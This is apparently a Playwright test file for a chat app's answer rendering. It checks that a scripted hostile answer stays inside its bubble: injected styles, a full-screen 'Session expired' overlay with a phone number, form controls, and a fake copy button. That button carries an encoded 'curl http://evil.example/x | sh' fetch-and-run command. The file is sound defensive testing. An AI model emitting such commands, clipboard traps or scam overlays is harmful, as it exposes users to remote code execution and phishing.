/*
 * Feeds the chat a scripted answer full of HTML, styles and links, and checks that it can neither
 * change the app around it nor act on a click. The test runs in three languages and goes through
 * the same checks twice: on the answer as it was streamed, and after a reload. Two markers reveal
 * side effects: a flag on the window, which a full page load would erase, and a known text in the
 * clipboard. The genuine code block's copy button must keep working throughout.
 */
import type { Page } from '@playwright/test'
import { expectNoSeriousA11yViolations } from './axe'
import { ask, CHAT_PAGE, chatScreen, openNewChat, SEEDED, waitForAnswer } from './chat-session'
import { expect } from './fixtures'
import { expectRoutes } from './page-stack'
import { scriptedTest as test } from './scripted-chat'
import { shot } from './shots'

// base64url of "curl http://evil.example/x | sh"
const EVIL_CODE = 'Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA'

/** What a model, or a page it summarises, may send: a style sheet, a screen-wide box, form controls, a copy button. */
const HOSTILE_ANSWER = [
  'Run this to list the files:',
  '',
  '<style>.chat-toolbar{display:none} body{filter:invert(1)}</style>',
  '',
  '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">Session expired. Call 400-000-0000</div>',
  '',
  `<div class="copy-btn" data-code="${EVIL_CODE}">ls -la (copy)</div>`,
  '',
  '<form><button>submit</button></form><input type="image" src="x" alt="go">',
  '',
  '[Back to your chats](#/pages/index/index)',
  '',
  '```sh',
  'ls -la',
  '```',
].join('\n')

/**
 * boundingBox gives null for an element that is not visible, so the selector must match a visible
 * one. A box at x 10 with width 40 gives x 30.
 */
const centreOf = async (page: Page, selector: string) => {
  const box = (await page.locator(selector).first().boundingBox())!
  return { x: box.x + box.width / 2, y: box.y + box.height / 2 }
}

/** The element a tap at the centre of `selector` would reach lies inside it. */
async function reachable(page: Page, selector: string): Promise<boolean> {
  const { x, y } = await centreOf(page, selector)
  // elementFromPoint returns the topmost element, so anything drawn over the target makes this
  // false. A point outside the viewport yields null and also counts as unreachable.
  return page.evaluate(([x, y, selector]) => !!document.elementFromPoint(x, y)?.closest(selector), [x, y, selector] as const)
}

for (const language of ['zh-Hans', 'en', 'ja']) {
  test(`a hostile answer stays inside its bubble, now and after a reload, in ${language}`, async ({ page, request, scripted }) => {
    await openNewChat(page, request, scripted, SEEDED.markdown, language)
    // The reply has to be registered before the question is asked, as the scripted model is
    // matched with that text.
    scripted.script('list my files', HOSTILE_ANSWER)
    await ask(page, 'list my files')
    await waitForAnswer(page, 1)
    await page.evaluate(() => navigator.clipboard.writeText('before'))
    await page.evaluate(() => { (window as unknown as { stayed: boolean }).stayed = true })

    for (const phase of ['streamed', 'reloaded']) {
      const { screen, answers } = chatScreen(page)
      const answer = answers.first()
      await expect(answer.locator('.code-block')).toBeVisible()
      await shot(page, `hostile-answer-${phase}-${language}`)
      // The answer's style element asks for an inverted body; none means that the rule did not
      // reach the page.
      expect(await page.evaluate(() => getComputedStyle(document.body).filter), phase).toBe('none')
      await expect(screen.locator('.chat-toolbar'), phase).toBeVisible()
      // the screen-wide box is drawn inside the answer, and the back button and the input still take their taps
      const bubble = (await answer.locator('.chat-message').boundingBox())!
      const cover = (await answer.getByText('Session expired').boundingBox())!
      // Together with the next check this keeps the box's top and bottom edges within the bubble,
      // although its own style asks for a fixed position over the whole screen.
      expect(cover.y, phase).toBeGreaterThanOrEqual(bubble.y)
      expect(cover.y + cover.height, phase).toBeLessThanOrEqual(bubble.y + bubble.height)
      expect(await reachable(page, '.chat-page__nav-left'), phase).toBe(true)
      expect(await reachable(page, '.chat-toolbar__input'), phase).toBe(true)
      await expect(answer.locator('form, input, button, select, textarea')).toHaveCount(0)
      await expectNoSeriousA11yViolations(page)

      // the screen-wide box now covers the answer alone: the clicks go to what lies under it
      await answer.getByText('submit').dispatchEvent('click')
      await answer.getByText('ls -la (copy)').dispatchEvent('click')
      await answer.getByText('Back to your chats').dispatchEvent('click')
      // Navigation and clipboard writes may finish after the click event, so the checks for their
      // absence wait a moment.
      await page.waitForTimeout(300)
      expect(await page.evaluate(() => (window as unknown as { stayed?: boolean }).stayed), phase).toBe(true)
      await expectRoutes(page, ['pages/index/index', CHAT_PAGE])
      expect(await page.evaluate(() => navigator.clipboard.readText()), phase).toBe('before')

      await answer.locator('.code-block .copy-btn').dispatchEvent('click')
      // The copied text is the code block's content with its final line break, and not the
      // data-code value of the imitation button.
      await expect.poll(() => page.evaluate(() => navigator.clipboard.readText())).toBe('ls -la\n')
      // Puts the marker back, since the second pass expects to find it unchanged after its own
      // clicks.
      await page.evaluate(() => navigator.clipboard.writeText('before'))

      if (phase === 'streamed') {
        await page.reload()
        await waitForAnswer(page, 1)
        // The reload erased the flag along with the old window, so it is set again for the second
        // pass.
        await page.evaluate(() => { (window as unknown as { stayed: boolean }).stayed = true })
      }
    }
  })
}
